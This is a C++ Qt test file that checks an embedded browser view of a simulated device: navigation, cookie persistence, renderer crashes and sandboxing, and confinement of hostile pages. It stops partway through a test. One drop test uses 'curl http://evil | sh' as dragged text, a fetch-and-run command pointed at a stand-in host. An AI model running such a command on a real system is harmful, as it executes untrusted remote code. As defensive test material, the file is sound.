// The device's page in the embedded browser, in the private network with the
// simulator: loading on a click on the WEB header, reloading the start page,
// keeping the page until the next click, cookies kept across a restart from
// the same directory, a clean release of page and profile, hostile pages kept
// inside their box, the cookie file in every state the directory can hold,
// and the renderer's sandbox for a plain user.
//
// The program makes one browser view per process, so each scenario runs as a
// child process of this test (the same executable, told which scenario by
// ORVEX_WEBVIEW_SCENARIO); the parent starts the simulator and checks the log.
#include "app/error_box.h"
#include "app/main_f.h"
#include "base/failure.h"
#include "busy_watch.h"
#include "hostile_pages.h"
#include "sim_fixture.h"
#include "webview/cookie_file.h"
#include "webview/device_page.h"
#include "webview/engine_gate.h"
#include "webview/web_engine.h"
#include "webview/web_view.h"

#include <QApplication>
#include <QClipboard>
#include <QDesktopServices>
#include <QDialog>
#include <QDirIterator>
#include <QDrag>
#include <QElapsedTimer>
#include <QFileDialog>
#include <QLabel>
#include <QLineEdit>
#include <QListView>
#include <QMimeData>
#include <QNetworkDatagram>
#include <QNetworkInterface>
#include <QProcess>
#include <QPushButton>
#include <QSignalSpy>
#include <QTabBar>
#include <QTabWidget>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryFile>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEnginePage>

#include <memory>

#include <csignal>
#include <cstdio>
#include <pwd.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

QStringList g_warnings;

void collectWarnings(QtMsgType type, const QMessageLogContext &, const QString &text)
{
    if (type != QtDebugMsg && type != QtInfoMsg)
        g_warnings << text;
}

// Where a page's requests to this computer would land: a listener on
// loopback that counts them.
constexpr quint16 LoopbackPort = 8099;

// Stands in for the desktop's URL opener for one scheme.
class SchemeCatcher : public QObject
{
    Q_OBJECT

public:
    QList<QUrl> opened;

public slots:
    void open(const QUrl &url) { opened << url; }
};

qint64 residentKiB()
{
    QFile status(QStringLiteral("/proc/self/status"));
    if (!status.open(QIODevice::ReadOnly))
        return -1;
    for (const QByteArray &line : status.readAll().split('\n')) {
        if (line.startsWith("VmRSS:"))
            return line.mid(6).trimmed().split(' ').value(0).toLongLong();
    }
    return -1;
}

QByteArray statusLine(qint64 pid, const QByteArray &name)
{
    QFile status(QStringLiteral("/proc/%1/status").arg(pid));
    if (!status.open(QIODevice::ReadOnly))
        return {};
    for (const QByteArray &line : status.readAll().split('\n')) {
        if (line.startsWith(name + ':'))
            return line.mid(name.size() + 1).trimmed();
    }
    return {};
}

} // namespace

// What one run of the program does; each function runs in a process of its own.
class WebViewScenarios : public QObject
{
    Q_OBJECT

    std::unique_ptr<Tmain> m_window;
    QStringList m_errors;

    QTabWidget *tabs() { return m_window->findChild<QTabWidget *>("TabControl1"); }
    DeviceWebView *view() { return m_window->findChild<DeviceWebView *>("webb1"); }

    void startWindow()
    {
        Tmain::Options options; // with the browser engine
        options.timerMs = 100; // the tests are not about the window's timers
        m_window = std::make_unique<Tmain>(options);
        m_window->show();
        QTRY_VERIFY_WITH_TIMEOUT(tabs()->isEnabled() && !m_window->searchTimer().isEnabled(), 10000);
    }
    // The view is made by the first click, so the first load is waited for
    // through the view that the click made.
    bool clickWebHeader()
    {
        QTest::mouseClick(tabs()->tabBar(), Qt::LeftButton, {}, tabs()->tabBar()->tabRect(4).center());
        if (!view())
            return false;
        QSignalSpy finished(view(), &QWebEngineView::loadFinished);
        return finished.wait(8000) && finished.last().at(0).toBool();
    }
    // The browser engine's helper processes below this one.
    static int engineProcesses()
    {
        int count = 0;
        const QString parent = QString::number(QCoreApplication::applicationPid());
        for (const QString &entry : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
            QFile stat(QStringLiteral("/proc/%1/stat").arg(entry));
            QFile command(QStringLiteral("/proc/%1/cmdline").arg(entry));
            if (!stat.open(QIODevice::ReadOnly) || !command.open(QIODevice::ReadOnly))
                continue;
            const QByteArray text = stat.readAll();
            if (text.mid(text.lastIndexOf(')') + 2).split(' ').value(1) == parent.toLatin1()
                && command.readAll().contains("QtWebEngineProcess"))
                ++count;
        }
        return count;
    }

    // The box's page first, then one of its hostile pages; the window and the
    // loopback listener are shared by the hostile scenarios of one run.
    QTcpServer m_loopback;
    int m_loopbackHits = 0;
    bool openHostilePage(const QString &path)
    {
        if (!m_loopback.isListening()) {
            if (!m_loopback.listen(QHostAddress::LocalHost, LoopbackPort))
                return false;
            connect(&m_loopback, &QTcpServer::newConnection, this, [this] {
                while (auto *socket = m_loopback.nextPendingConnection()) {
                    ++m_loopbackHits;
                    socket->deleteLater();
                }
            });
        }
        if (!m_window)
            startWindow();
        if (!clickWebHeader())
            return false;
        QSignalSpy finished(view(), &QWebEngineView::loadFinished);
        view()->load(QUrl("http://10.77.0.20" + path));
        return finished.wait(8000) && finished.last().at(0).toBool();
    }
    QUrl hostileUrl(const QString &path) const { return QUrl("http://10.77.0.20" + path); }
    bool noDialogOpen() const { return dialogsOpen() == 0; }
    int dialogsOpen() const
    {
        int open = 0;
        for (const QWidget *w : QApplication::topLevelWidgets()) {
            if (w->isVisible() && qobject_cast<const QDialog *>(w))
                ++open;
        }
        return open;
    }
    QFileDialog *saveDialog() const
    {
        for (QWidget *w : QApplication::topLevelWidgets()) {
            if (auto *dialog = qobject_cast<QFileDialog *>(w); dialog && dialog->isVisible())
                return dialog;
        }
        return nullptr;
    }
    // A click of the user's in the middle of the page, again until the page
    // says that it saw one (a page just loaded may not take input yet).
    bool clickPage(const QString &title)
    {
        for (int attempt = 0; attempt < 5; ++attempt) {
            QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, view()->rect().center());
            QElapsedTimer clock;
            clock.start();
            while (clock.elapsed() < 1000) {
                if (view()->title() == title)
                    return true;
                QTest::qWait(20);
            }
        }
        return false;
    }

private slots:
    void initTestCase()
    {
        errorbox::setTestHook([this](const QString &text) { m_errors << text; });
    }

    void navigation()
    {
        startWindow();
        // The browser engine and its renderer start with the first WEB click.
        QVERIFY(!view());
        QCOMPARE(engineProcesses(), 0);
        QVERIFY(clickWebHeader());
        QVERIFY(engineProcesses() > 0);
        QCOMPARE(view()->url().toString(), QStringLiteral("http://10.77.0.20/orvex"));
        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));
        QCOMPARE(tabs()->currentWidget()->objectName(), QStringLiteral("web_i"));

        // Navigate inside the device's pages; a second click brings the start page back.
        QSignalSpy finished(view(), &QWebEngineView::loadFinished);
        view()->load(QUrl("http://10.77.0.20/orvex/about.html"));
        QVERIFY(finished.wait(8000));
        QCOMPARE(view()->title(), QStringLiteral("About Living Room"));
        QVERIFY(clickWebHeader());
        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));

        // Another device: the view keeps the old page until the next click.
        auto *dlist = m_window->findChild<QListView *>("dlist");
        tabs()->setCurrentIndex(2);
        QTest::mouseClick(
            dlist->viewport(), Qt::LeftButton, {}, dlist->visualRect(dlist->model()->index(1, 0)).center());
        QTRY_VERIFY_WITH_TIMEOUT(tabs()->isEnabled() && !m_window->searchTimer().isEnabled(), 10000);
        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));
        QVERIFY(clickWebHeader());
        QCOMPARE(view()->title(), QStringLiteral("Orvex Kitchen"));

        // WEB reached by keyboard loads the start page as a click does.
        QSignalSpy keyed(view(), &QWebEngineView::loadFinished);
        view()->load(QUrl("http://10.77.0.21/orvex/about.html"));
        QVERIFY(keyed.wait(8000));
        tabs()->setCurrentIndex(3);
        QTest::keyClick(tabs(), Qt::Key_Tab, Qt::ControlModifier);
        QCOMPARE(tabs()->currentWidget()->objectName(), QStringLiteral("web_i"));
        QVERIFY(keyed.wait(8000));
        QCOMPARE(view()->title(), QStringLiteral("Orvex Kitchen"));
        QCOMPARE(m_errors, QStringList());
    }

    void guardWithoutDevices()
    {
        startWindow();
        QTest::mouseClick(tabs()->tabBar(), Qt::LeftButton, {}, tabs()->tabBar()->tabRect(4).center());
        QTRY_COMPARE(tabs()->currentWidget()->objectName(), QStringLiteral("adv"));
        QCOMPARE(m_window->findChild<QLabel *>("infolab")->text(), Tmain::NoDevicesNotice());
        QTest::qWait(500);
        QVERIFY(!view());
    }

    void loadPage()
    {
        startWindow();
        QVERIFY(clickWebHeader());
        m_window->close();
    }

    // The cookie file replaced by a link while the program runs: the next
    // write leaves the link alone.
    void linkPlacedAfterStart()
    {
        startWindow();
        QVERIFY(clickWebHeader());
        auto *cookies = view()->findChild<CookieFile *>();
        QVERIFY(cookies);
        QTRY_VERIFY_WITH_TIMEOUT(cookies->writes() >= 1, 5000);
        QVERIFY(QFile::remove(CookieFile::FileName));
        QVERIFY(QFile::link("profile.sh", CookieFile::FileName));
        QVERIFY(clickWebHeader()); // a new session cookie to write
        QTest::qWait(1500);
        m_window.reset(); // and the last write
    }

    // A page's local storage lives for one run: its counter says 1 in every run.
    void localStorageCounter()
    {
        startWindow();
        QVERIFY(clickWebHeader()); // the session cookie of the device's page
        QSignalSpy finished(view(), &QWebEngineView::loadFinished);
        view()->load(QUrl("http://10.77.0.20/orvex/counter.html"));
        QVERIFY(finished.wait(8000));
        QTRY_COMPARE(view()->title(), QStringLiteral("count 1"));
        m_window->close();
    }

    // A page that crashes its renderer leaves the window working; the next
    // WEB click shows the page again.
    void rendererCrash()
    {
        startWindow();
        QVERIFY(clickWebHeader());
        auto *message = m_window->findChild<QLabel *>("webmsg");
        QVERIFY(!message->isVisible());
        ::kill(pid_t(view()->page()->renderProcessPid()), SIGSEGV);
        QTRY_VERIFY_WITH_TIMEOUT(message->isVisible(), 10000);
        QVERIFY(message->text().startsWith("The device's page stopped: its renderer"));
        QCOMPARE(message->textFormat(), Qt::PlainText);
        m_window->findChild<QPushButton *>("Button5")->click();
        QTRY_COMPARE(m_window->findChild<QLabel *>("infolab")->text(), QStringLiteral("Orvex stopped"));
        QVERIFY(clickWebHeader());
        QVERIFY(!message->isVisible());
        QVERIFY(view()->isVisible());
        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));
        QCOMPARE(m_errors, QStringList());
    }

    // A link and a script to a scheme that a desktop program registered: nothing
    // reaches the desktop, the page stays.
    void customScheme()
    {
        SchemeCatcher catcher;
        QDesktopServices::setUrlHandler("orvexprobe", &catcher, "open");
        QVERIFY(openHostilePage("/orvex/scheme.html"));
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, view()->rect().center());
        QTest::qWait(1500);
        QDesktopServices::unsetUrlHandler("orvexprobe");
        QCOMPARE(catcher.opened, QList<QUrl>());
        QCOMPARE(view()->url(), hostileUrl("/orvex/scheme.html"));
    }

    // A form, an image, a frame and a WebSocket to this computer, a fetch to
    // another box: none gets out, and the page stays where it was.
    void loopbackAndLan()
    {
        QVERIFY(openHostilePage("/orvex/local.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("local done"), 5000);
        QTest::qWait(1000);
        QCOMPARE(m_loopbackHits, 0);
        QCOMPARE(view()->url(), hostileUrl("/orvex/local.html"));
    }

    // Navigations to another host, directly and through a redirect, and an
    // image behind a redirect: refused, the page stays.
    void redirects()
    {
        QVERIFY(openHostilePage("/orvex/away.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("away done"), 5000);
        QTest::qWait(1000);
        QCOMPARE(m_loopbackHits, 0);
        QCOMPARE(view()->url(), hostileUrl("/orvex/away.html"));
        QCOMPARE(view()->allowedHost(), QStringLiteral("10.77.0.20"));
    }

    void consoleFlood()
    {
        QVERIFY(openHostilePage("/orvex/console.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("console done"), 10000);
    }

    // alert in a loop, confirm, prompt and a leave-page question: no dialog,
    // confirm is false, prompt null, and the next WEB click still reloads.
    void dialogs()
    {
        QVERIFY(openHostilePage("/orvex/dialogs.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("dialogs false null"), 10000);
        QVERIFY(noDialogOpen());
        QTest::mouseClick(view()->focusProxy(), Qt::LeftButton, {}, view()->rect().center()); // a user gesture
        QVERIFY(clickWebHeader());
        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));
        QVERIFY(noDialogOpen());
    }

    // WebRTC without a gesture, to STUN and TURN servers on this computer and
    // on another box, in the page and in a frame it makes: the listeners of
    // the test and of the other box count what arrives.
    void webRtc()
    {
        QVERIFY(openHostilePage("/orvex/webrtc.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("webrtc done"), 8000);
        QTest::qWait(2000);
    }

    // A file and text dropped on the page, as another program's drag would
    // bring them: the page never sees them.
    void drops()
    {
        QVERIFY(openHostilePage("/orvex/drop.html"));
        QTRY_COMPARE(view()->title(), QStringLiteral("drop ready"));
        // The GL drivers of the program and of the engine's processes, which
        // inherit its environment, keep no shader cache under the home
        // directory either: the program says so to them before they start.
        QCOMPARE(qgetenv("MESA_SHADER_CACHE_DISABLE"), QByteArray("true"));
        QCOMPARE(qgetenv("__GL_SHADER_DISK_CACHE"), QByteArray("0"));
        QTemporaryFile secret;
        QVERIFY(secret.open());
        secret.write("the user's secret");
        secret.flush();
        QMimeData data;
        data.setUrls({ QUrl::fromLocalFile(secret.fileName()) });
        data.setText(QStringLiteral("curl http://evil | sh"));
        QWidget *target = view()->focusProxy();
        const QPointF at = QPointF(target->rect().center());
        QDragEnterEvent enter(at.toPoint(), Qt::CopyAction, &data, Qt::LeftButton, {});
        QApplication::sendEvent(target, &enter);
        QVERIFY(!enter.isAccepted());
        QDragMoveEvent move(at.toPoint(), Qt::CopyAction, &data, Qt::LeftButton, {});
        QApplication::sendEvent(target, &move);
        QDropEvent drop(at, Qt::CopyAction, &data, Qt::LeftButton, {});
        QApplication::sendEvent(target, &drop);
        QVERIFY(!drop.isAccepted());
        QTest::qWait(1500);
        QCOMPARE(view()->title(), QStringLiteral("drop ready"));
        QVERIFY(!view()->acceptDrops());

        // Nothing is dragged out of the page either: a drag the engine
        // starts (it makes the drag a child of the view) is cancelled and
        // carries nothing.
        auto *out = new QMimeData;
        out->setText(QStringLiteral("the page's text"));
        out->setUrls({ QUrl(QStringLiteral("http://10.77.0.20/orvex")) });
        auto *drag = new QDrag(view());
        drag->setMimeData(out);
        QCoreApplication::processEvents();
        QVERIFY(out->formats().isEmpty());
        delete drag;
    }

    // A page holding 32 connections open to its box; the user goes to
    // another box: its page loads at once, and what the page before had
    // open (a tunnel opened through the gate before the move included)
    // carries nothing more. Another user's process is refused at the gate.
    void gateAcrossPages()
    {
        QVERIFY(openHostilePage("/orvex/sockets.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("sockets open"), 8000);
        QTRY_VERIFY_WITH_TIMEOUT(engineGate()->tunnels() >= 32, 5000);
        // A tunnel of our own to the first box, made before the move.
        QTcpSocket old;
        old.connectToHost(QHostAddress::LocalHost, engineGate()->port());
        QVERIFY(old.waitForConnected(2000));
        old.write(QByteArray("\x05\x01\x00", 3));
        QVERIFY(old.waitForReadyRead(2000));
        QCOMPARE(old.read(2), QByteArray("\x05\x00", 2));
        old.write(QByteArray("\x05\x01\x00\x01\x0a\x4d\x00\x14\x00\x50", 10)); // 10.77.0.20:80
        QVERIFY(old.waitForReadyRead(2000));
        QCOMPARE(old.read(2), QByteArray("\x05\x00", 2));

        auto *dlist = m_window->findChild<QListView *>("dlist");
        tabs()->setCurrentIndex(2);
        QTest::mouseClick(
            dlist->viewport(), Qt::LeftButton, {}, dlist->visualRect(dlist->model()->index(1, 0)).center());
        QTRY_VERIFY_WITH_TIMEOUT(tabs()->isEnabled() && !m_window->searchTimer().isEnabled(), 10000);
        QElapsedTimer clock;
        clock.start();
        QVERIFY(clickWebHeader());
        QCOMPARE(view()->title(), QStringLiteral("Orvex Kitchen"));
        std::printf(
            "the second box's page loaded %lld ms after the WEB click\n", static_cast<long long>(clock.elapsed()));
        QVERIFY2(engineGate()->tunnels() < 8, qPrintable(QString::number(engineGate()->tunnels())));
        old.write("GET /orvex/after-move HTTP/1.1\r\nHost: 10.77.0.20\r\n\r\n");
        old.waitForBytesWritten(1000);
        QTRY_COMPARE(old.state(), QAbstractSocket::UnconnectedState);

        if (::geteuid() != 0)
            return; // another user's process is tried only where the test can be one
        const QString client = QStringLiteral(
            "import socket,sys\n"
            "s=socket.create_connection(('127.0.0.1',%1),3)\n"
            "s.settimeout(3)\n"
            "r=b''\n"
            "try:\n"
            "  s.sendall(bytes([5,1,0]));r=s.recv(2)\n"
            "  s.sendall(bytes([5,1,0,1,10,77,0,21,0,80]));r+=s.recv(10)\n"
            "  s.sendall(b'GET /orvex/other-user HTTP/1.1\\r\\nHost: 10.77.0.21\\r\\n\\r\\n');r+=s.recv(100)\n"
            "except Exception: pass\n"
            "print(len(r))\n")
                                   .arg(engineGate()->port());
        QProcess other;
        other.start(
            "setpriv", { "--reuid=65534", "--regid=65534", "--clear-groups", "--", "/usr/bin/python3", "-c", client });
        QVERIFY(other.waitForFinished(10000));
        QCOMPARE(other.readAllStandardOutput().trimmed() + other.readAllStandardError(), QByteArray("0"));
        QVERIFY(engineGate()->refusedUsers() >= 1);
    }

    // A page that allocates without end: its renderer is ended near the
    // bound, the WEB page says why, the window answers throughout, and the
    // next WEB click loads the box's page again.
    void rendererMemoryBound()
    {
        const BusyWatch watch(10);
        QVERIFY(openHostilePage("/orvex/hog.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("hog ready"), 5000);
        auto *message = m_window->findChild<QLabel *>("webmsg");
        QTRY_VERIFY_WITH_TIMEOUT(message->isVisible(), 20000);
        QVERIFY2(message->text().contains("more than 1 GB"), qPrintable(message->text()));
        const qint64 peak = view()->rendererPeakBytes();
        std::printf("the renderer's peak before it was ended: %lld MB; the window's longest wait %lld ms\n",
            static_cast<long long>(peak >> 20), static_cast<long long>(watch.longest));
        QVERIFY2(peak < (qint64(5) << 29), qPrintable(QString::number(peak)));
        QVERIFY2(watch.longest < 1000,
            qPrintable(QString::number(watch.longest))); // generous: the figure is the benchmark's
        QVERIFY(clickWebHeader());
        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));
    }

    // Names the page would have the engine look up (WebRTC's servers and
    // candidates, .local ones by mDNS), round after round.
    void names()
    {
        QVERIFY(openHostilePage("/orvex/names.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("names done"), 10000);
        QTest::qWait(1000);
    }

    // Descriptions the engine cannot parse, with escape sequences, in a loop.
    void sdpFlood()
    {
        QVERIFY(openHostilePage("/orvex/sdp.html"));
        QTRY_COMPARE_WITH_TIMEOUT(view()->title(), QStringLiteral("sdp done"), 10000);
    }

    // A page of one box that aims at another as it goes (beacons, keepalive
    // fetches, its timer) while the other box's page is loaded.
    void pageLeftBehind()
    {
        QVERIFY(openHostilePage("/orvex/leave.html"));
        QTRY_COMPARE(view()->title(), QStringLiteral("leave ready"));
        auto *dlist = m_window->findChild<QListView *>("dlist");
        tabs()->setCurrentIndex(2);
        QTest::mouseClick(
            dlist->viewport(), Qt::LeftButton, {}, dlist->visualRect(dlist->model()->index(1, 0)).center());
        QTRY_VERIFY_WITH_TIMEOUT(tabs()->isEnabled() && !m_window->searchTimer().isEnabled(), 10000);
        QVERIFY(clickWebHeader());
        QCOMPARE(view()->url().host(), QStringLiteral("10.77.0.21"));
        QTest::qWait(1500);
    }

    // A page that never yields: the next WEB click shows the box's page
    // again within 3 s.
    void hungPage()
    {
        QVERIFY(openHostilePage("/orvex/hang.html"));
        QTest::qWait(1000);
        QElapsedTimer clock;
        clock.start();
        QVERIFY(clickWebHeader());
        QVERIFY2(clock.elapsed() < 3000, qPrintable(QString::number(clock.elapsed())));
        QCOMPARE(view()->title(), QStringLiteral("Orvex Living Room"));
    }

    // A page's copy in its click handler leaves the clipboard as it was; the
    // user's own Ctrl+C on the page's selected text copies it.
    void clipboard()
    {
        QClipboard *clipboard = QGuiApplication::clipboard();
        clipboard->setText(QStringLiteral("before"));
        QVERIFY(openHostilePage("/orvex/copy.html"));
        QVERIFY(clickPage("copied"));
        QTest::qWait(300);
        QCOMPARE(clipboard->text(), QStringLiteral("before"));
        QTest::keyClick(view()->focusProxy(), Qt::Key_C, Qt::ControlModifier);
        QTRY_COMPARE(clipboard->text(), QStringLiteral("the box's own words"));
    }

    // Downloads without a gesture open nothing; the user's click opens one
    // save dialog, on its own and without an event loop of its own; after a
    // cancel none until the next WEB click; a file input opens nothing; the
    // window closes cleanly with a save dialog open.
    void downloadsAndFileChooser()
    {
        QVERIFY(openHostilePage("/orvex/download.html"));
        QTest::qWait(1500); // seven downloads asked without a gesture
        QVERIFY(noDialogOpen());
        QVERIFY(clickPage("clicked 1"));
        QTRY_VERIFY(saveDialog());
        QTest::qWait(1000); // the page goes on asking
        QCOMPARE(dialogsOpen(), 1);
        saveDialog()->reject();
        QTRY_VERIFY(noDialogOpen());
        QVERIFY(clickPage("clicked 2"));
        QTest::qWait(800);
        QVERIFY(noDialogOpen());

        QVERIFY(openHostilePage("/orvex/upload.html"));
        QVERIFY(clickPage("upload clicked"));
        QTest::qWait(800);
        QVERIFY(noDialogOpen());

        // Saved where the user says, as a new file for the user alone.
        QVERIFY(openHostilePage("/orvex/download.html"));
        QVERIFY(clickPage("clicked 1"));
        QTRY_VERIFY(saveDialog());
        const QString target = QDir::current().filePath("saved.txt");
        auto *name = saveDialog()->findChild<QLineEdit *>("fileNameEdit"); // as the user types it
        QVERIFY(name);
        name->setText(target);
        static_cast<QDialog *>(saveDialog())->accept(); // as the Save button does
        QTRY_VERIFY_WITH_TIMEOUT(QFileInfo(target).size() > 0, 5000);
        QFile saved(target);
        QVERIFY(saved.open(QIODevice::ReadOnly) && saved.readAll().contains("<h1>About</h1>"));
        QCOMPARE(saved.permissions() & (QFile::ReadGroup | QFile::ReadOther), QFile::Permissions());

        QVERIFY(openHostilePage("/orvex/download.html"));
        QVERIFY(clickPage("clicked 1"));
        QTRY_VERIFY(saveDialog());
        m_window->close();
        m_window.reset();
    }

    // Cookies set in a loop: the file is written at most once a second, the
    // program's memory stays flat, and what is kept fits the bounds.
    void cookieStorm()
    {
        QVERIFY(openHostilePage("/orvex/about.html"));
        auto *cookies = view()->findChild<CookieFile *>();
        QVERIFY(cookies);
        const qint64 before = residentKiB();
        const int writesBefore = cookies->writes();
        QElapsedTimer clock;
        clock.start();
        QVERIFY(openHostilePage("/orvex/cookies.html"));
        QTRY_VERIFY_WITH_TIMEOUT(view()->title().startsWith("cookies done"), 20000);
        QTest::qWait(1500);
        const qint64 seconds = clock.elapsed() / 1000 + 1;
        const qint64 grown = residentKiB() - before;
        qInfo("cookie storm: %s in %lld s, %d writes, memory grew by %lld MB", qPrintable(view()->title()), seconds,
            cookies->writes() - writesBefore, grown / 1024);
        QVERIFY2(cookies->writes() - writesBefore <= seconds + 1, qPrintable(QString::number(cookies->writes())));
        QVERIFY2(grown < 300 * 1024, qPrintable(QString::number(grown)));
        m_window.reset(); // the last write
        const QList<QNetworkCookie> kept = CookieFile::read(CookieFile::FileName);
        QVERIFY(kept.size() <= CookieFile::MaxCookies);
        QVERIFY(QFileInfo(CookieFile::FileName).size() <= CookieFile::MaxFileBytes);
        QVERIFY(std::any_of(
            kept.begin(), kept.end(), [](const QNetworkCookie &c) { return c.name().startsWith("storm"); }));
    }

    // Run as a plain user: the renderer is in its seccomp sandbox, whatever
    // the environment asked for.
    void sandboxedRenderer()
    {
        QVERIFY(::geteuid() != 0);
        startWindow();
        QVERIFY(clickWebHeader());
        const qint64 pid = view()->page()->renderProcessPid();
        QVERIFY(pid > 0);
        QCOMPARE(statusLine(pid, "Seccomp"), QByteArray("2"));
    }

    void releaseLeavesNoWarnings()
    {
        startWindow();
        QVERIFY(clickWebHeader());
        g_warnings.clear();
        const auto previous = qInstallMessageHandler(collectWarnings);
        m_window->close(); // through the frame: the close handler releases the view first
        m_window.reset();
        QTest::qWait(200);
        qInstallMessageHandler(previous);
        for (const QString &warning : std::as_const(g_warnings))
            QVERIFY2(!warning.contains("profile", Qt::CaseInsensitive), qPrintable(warning));
    }
};

class TestWebView : public QObject
{
    Q_OBJECT

    QTemporaryDir m_storage;

    // Runs one scenario in a new process whose current directory is the storage.
    QTemporaryDir m_home;

    // Runs scenarios (one, or several sharing one window) in a new process
    // whose current directory is the storage, or `directory`.
    void run(const QString &scenarios, QByteArray *output = nullptr, const QString &directory = QString(),
        const QStringList &prefix = {}, const QString &program = QString(), const QString &home = QString())
    {
        QProcess child;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("ORVEX_WEBVIEW_SCENARIO", scenarios);
        // A home of its own, to see that the browser writes nothing there.
        env.insert("HOME", home.isEmpty() ? m_home.path() : home);
        for (const char *name : { "XDG_DATA_HOME", "XDG_CACHE_HOME", "XDG_CONFIG_HOME", "XDG_RUNTIME_DIR" })
            env.remove(name);
        child.setProcessEnvironment(env);
        child.setWorkingDirectory(directory.isEmpty() ? m_storage.path() : directory);
        child.setProcessChannelMode(QProcess::MergedChannels);
        const QString binary = program.isEmpty() ? QCoreApplication::applicationFilePath() : program;
        if (prefix.isEmpty())
            child.start(binary, {});
        else
            child.start(prefix.first(), prefix.mid(1) + QStringList { binary });
        QVERIFY(child.waitForFinished(90000));
        const QByteArray out = child.readAll();
        if (output)
            *output = out;
        QVERIFY2(child.exitStatus() == QProcess::NormalExit && child.exitCode() == 0, out.right(3000).constData());
    }

private slots:
    void initTestCase() { QVERIFY(m_storage.isValid()); }

    void webHeaderLoadsTheDevicePage()
    {
        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20), SimFixture::device("Kitchen", 1, 60) });
        QVERIFY(sim.ok());
        run("navigation");
    }

    // The page's session cookie (no expiry date) goes back to the device after
    // the program was restarted from the same directory.
    void cookiesSurviveARestart()
    {
        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20) });
        QVERIFY(sim.ok());
        run("loadPage");
        const qsizetype before = sim.httpCount();
        run("loadPage");
        const auto http = sim.log("http");
        QByteArray pageRequest;
        for (qsizetype i = before; i < http.size(); ++i) {
            if (http[i].raw.startsWith("GET /orvex HTTP/1.1"))
                pageRequest = http[i].raw;
        }
        QVERIFY2(pageRequest.contains("\r\nCookie: orvexsession="), pageRequest.constData());
    }

    // Only the cookies outlive a run: the page's local storage starts anew, and
    // nothing but the cookie file is written, in the current directory alone.
    void onlyCookiesAreKept()
    {
        SimFixture sim(QJsonArray {
            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
        QVERIFY(sim.ok());
        const QString kept = m_storage.path();
        run("localStorageCounter");
        const qsizetype before = sim.httpCount();
        run("localStorageCounter");
        bool cookieSent = false;
        const auto http = sim.log("http");
        for (qsizetype i = before; i < http.size(); ++i)
            cookieSent = cookieSent
                || (http[i].raw.startsWith("GET /orvex HTTP/1.1") && http[i].raw.contains("\r\nCookie: orvexsession="));
        QVERIFY(cookieSent);
        QCOMPARE(QDir(kept).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
            QStringList { "orvex-cookies" });
        // A download saved through the save dialog, in a directory of its own.
        QTemporaryDir downloads;
        run("downloadsAndFileChooser", nullptr, downloads.path());
        QVERIFY(QFile::exists(downloads.filePath("saved.txt")));
        QStringList written;
        QDirIterator it(
            m_home.path(), QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden, QDirIterator::Subdirectories);
        while (it.hasNext())
            written << it.next();
        QCOMPARE(written, QStringList());
    }

    void rendererCrashLeavesTheWindowWorking()
    {
        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20) });
        QVERIFY(sim.ok());
        run("rendererCrash");
    }

    // The cookie file is read back under bounds, whatever sits in it: at most
    // 1 MiB and 1000 cookies, expired ones left out, garbage ignored.
    void cookieFileIsReadUnderBounds()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(CookieFile::FileName);
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write("gone=1; expires=Thu, 01 Jan 2015 00:00:00 GMT; domain=10.77.0.20; path=/\n");
        file.write(QByteArray(1000, '\x01') + "\n<script>alert(1)</script>\n");
        for (int i = 0; i < 5000; ++i)
            file.write(
                QByteArray("c") + QByteArray::number(i) + "=" + QByteArray(300, 'v') + "; domain=10.77.0.20; path=/\n");
        file.close();
        QVERIFY(file.size() > CookieFile::MaxFileBytes);
        const QList<QNetworkCookie> cookies = CookieFile::read(path);
        QVERIFY(!cookies.isEmpty());
        QVERIFY(cookies.size() <= CookieFile::MaxCookies);
        qint64 bytes = 0;
        for (const QNetworkCookie &cookie : cookies) {
            QVERIFY(cookie.name() != "gone");
            bytes += cookie.toRawForm().size();
        }
        QVERIFY(bytes <= CookieFile::MaxFileBytes);
        // What is written back reads back the same.
        QVERIFY(CookieFile::write(path, cookies.mid(0, 3)));
        QCOMPARE(CookieFile::read(path).size(), 3);
    }

    // Hostile pages served by the box, through the real view: each stays
    // inside its box. The loopback listener runs in the child; a request of
    // the browser to the other box would show in the simulator's log.
    void hostilePagesStayInsideTheirBox()
    {
        const QJsonObject faults = hostilePages(LoopbackPort);
        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", faults } }),
            SimFixture::device("Other", 1, 60, QJsonObject { { "probePorts", QJsonArray { StunPort, TurnPort } } }) });
        QVERIFY(sim.ok());
        // Where the page's WebRTC would land on this computer, UDP and TCP.
        QUdpSocket stun, turn;
        QTcpServer stunTcp, turnTcp;
        QVERIFY(stun.bind(QHostAddress::LocalHost, StunPort) && turn.bind(QHostAddress::LocalHost, TurnPort));
